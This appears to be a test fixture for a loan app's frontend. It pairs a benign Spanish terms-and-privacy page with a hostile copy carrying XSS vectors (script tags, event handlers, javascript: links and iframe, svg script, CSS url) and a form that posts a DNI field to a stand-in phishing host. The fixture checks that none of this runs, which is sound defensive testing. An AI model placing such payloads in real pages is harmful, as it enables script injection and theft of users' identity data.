@@ -1,0 +1,28 @@
+/** The terms-and-privacy HTML the backend serves, as a real one reads. */
+export const AGREEMENT_BENIGN = `<h2>Términos y Condiciones de Uso</h2>
+<p class="muted">Última actualización: 1 de diciembre de 2026</p>
+<p>Velkaro S.A.C. (en adelante, "Velkaro") ofrece préstamos personales de corto plazo a personas naturales mayores de 18 años con DNI vigente, residentes en el Perú.</p>
+<h3>1. Solicitud del préstamo</h3>
+<p>Para solicitar un préstamo debes registrar tus datos personales, dos contactos de referencia, las fotos de tu DNI y una cuenta bancaria o billetera digital a tu nombre.</p>
+<ul>
+  <li>Monto: desde S/500 hasta S/5,200.</li>
+  <li>Plazo: 14 días.</li>
+  <li>Tasa de interés: 10% por el plazo; mora de 0.5% diario sobre el capital.</li>
+</ul>
+<h3>2. Política de Privacidad</h3>
+<p>Tratamos tus datos personales conforme a la Ley N.° 29733, Ley de Protección de Datos Personales, y su reglamento. Puedes ejercer tus derechos ARCO escribiendo a <a href="mailto:privacidad@velkaro.pe">privacidad@velkaro.pe</a>.</p>
+<p>Más información en <a href="https://www.example.pe/privacidad">nuestra página de privacidad</a>.</p>`;
+
+/**
+ * The same document carrying what a compromised backend or a man in the middle could slip in:
+ * script, event handlers, javascript: links, frames and forms. Nothing of it may run.
+ */
+export const AGREEMENT_HOSTILE = `<h2>Términos y Condiciones de Uso</h2>
+<script>window.__agreementPwned = 'script';</script>
+<p class="muted" onclick="window.__agreementPwned = 'onclick'">Última actualización: 1 de diciembre de 2026</p>
+<img src="x-missing.png" onerror="window.__agreementPwned = 'onerror'" alt="logo">
+<p>Al continuar aceptas las condiciones. <a href="javascript:window.__agreementPwned = 'link'">Ver detalle</a></p>
+<iframe src="javascript:parent.__agreementPwned = 'iframe'"></iframe>
+<svg><script>window.__agreementPwned = 'svg';</script><circle r="4" onload="window.__agreementPwned = 'svg-onload'"/></svg>
+<form action="https://phish.example.com/steal"><input name="dni" placeholder="DNI"><button>Enviar</button></form>
+<p style="background:url('javascript:window.__agreementPwned = \\'css\\'')">Tratamos tus datos conforme a la Ley N.° 29733.</p>`;
